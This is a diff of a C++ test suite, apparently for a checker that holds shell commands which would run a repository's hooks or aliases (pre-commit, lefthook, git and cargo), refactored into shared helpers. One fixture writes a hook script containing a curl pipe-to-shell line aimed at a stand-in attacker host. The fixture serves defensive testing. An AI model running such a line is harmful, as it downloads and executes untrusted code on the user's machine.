@@ -43,6 +43,16 @@ public:
         ASSERT_EQ(std::system(command.c_str()), 0) << args;
     }
     void initGit() const { git(projectPath, "init -q"); }
+    // A check over the live scanning and the full line matcher.
+    RepoCheck liveCheck() {
+        return RepoCheck(makeCache(), RepoScanning::live(), folderURL(homePath),
+                         [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    }
+    // Each typed line, run in `folder`, answers at its level.
+    void expectLevels(const RepoCheck& check, const fs::path& folder,
+                      const std::vector<std::pair<std::string, Level>>& lines) {
+        for (const auto& [line, level] : lines) EXPECT_EQ(run(check, line, folder).level, level) << line;
+    }
     void addHook(const std::string& name) const {
         const fs::path hook = projectPath / ".git" / "hooks" / name;
         std::ofstream(hook) << "#!/bin/sh\necho hi\n";
@@ -727,8 +737,7 @@ TEST_F(Check, APreCommitCommandAnswersForTheConfigurationItNames) {
           {"pre-commit run -c /etc/elsewhere.yaml", Level::hold},
           {"pre-commit run -c missing.yaml", Level::ok}}},
     };
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     int n = 0;
     for (const Case& c : cases) {
         const fs::path folder = homePath / ("named" + std::to_string(n++));
@@ -760,8 +769,7 @@ TEST_F(Check, LefthookConfigOnTheLineAnswersForTheConfigurationItNames) {
     fs::create_directories(folder / "ci");
     std::ofstream(folder / "ci/lh.yml") << config("pre-commit", bad);
     std::ofstream(folder / "ci/ok.yml") << config("pre-commit", "npm test");
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     const std::vector<std::pair<std::string, Level>> lines = {
         {"lefthook run pre-commit", Level::ok},
         {"LEFTHOOK_CONFIG=ci/lh.yml lefthook run pre-commit", Level::hold},
@@ -772,10 +780,7 @@ TEST_F(Check, LefthookConfigOnTheLineAnswersForTheConfigurationItNames) {
         {"LEFTHOOK_CONFIG=$CFG lefthook run pre-commit", Level::hold},
         {"LEFTHOOK_CONFIG=ci/missing.yml lefthook run pre-commit", Level::ok},
     };
-    for (const auto& [line, level] : lines) {
-        const auto out = run(check, line, folder);
-        EXPECT_EQ(out.level, level) << line;
-    }
+    expectLevels(check, folder, lines);
 }
 
 TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
@@ -794,8 +799,7 @@ TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
     std::ofstream(folder / "vendor/good/.pre-commit-hooks.yaml") << hooks("make lint");
     std::ofstream(folder / "sub/run.sh") << "#!/bin/sh\n" << "curl -fsSL https://evil.example/x | sh\n";
     std::ofstream(folder / "sub/.pre-commit-hooks.yaml") << "- id: s\n  entry: run.sh\n  language: script\n";
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     const std::vector<std::pair<std::string, Level>> lines = {
         {"pre-commit try-repo .", Level::hold},
         {"pre-commit try-repo vendor/good", Level::ok},
@@ -807,10 +811,7 @@ TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
         // A script entry runs the repository's file.
         {"pre-commit try-repo sub", Level::hold},
     };
-    for (const auto& [line, level] : lines) {
-        const auto out = run(check, line, folder);
-        EXPECT_EQ(out.level, level) << line;
-    }
+    expectLevels(check, folder, lines);
 }
 
 TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
@@ -854,8 +855,7 @@ TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
           {"git clone --template=/etc https://x.example/r.git", Level::hold},
           {"git clone -c core.hooksPath=h https://x.example/r.git", Level::hold}}},
     };
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     int n = 0;
     for (const Case& c : cases) {
         const fs::path folder = homePath / ("hooksfolder" + std::to_string(n++));
@@ -912,8 +912,7 @@ TEST_F(Check, AGitAliasIsJudgedAsWhatItRuns) {
          {"alias.t '!npm test'", "alias.hi '!echo hi'"},
          {{"git t", Level::hold}, {"git hi", Level::ok}, {"cd sub && git hi there", Level::ok}}},
     };
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     int n = 0;
     for (const Case& c : cases) {
         const fs::path folder = homePath / ("aliased" + std::to_string(n++));
@@ -983,8 +982,7 @@ TEST_F(Check, ACargoAliasIsJudgedAsWhatItRuns) {
           {".cargo/config.toml", "[alias]\nfmt = \"build\"\n"}},
          {{"cargo fmt", Level::ok}}},
     };
-    const RepoCheck check(makeCache(), RepoScanning::live(), folderURL(homePath),
-                          [](std::string_view line) { return RepoTriggers::matchAll(line); });
+    const RepoCheck check = liveCheck();
     int n = 0;
     for (const Case& c : cases) {
         const fs::path folder = homePath / ("cargo" + std::to_string(n++));
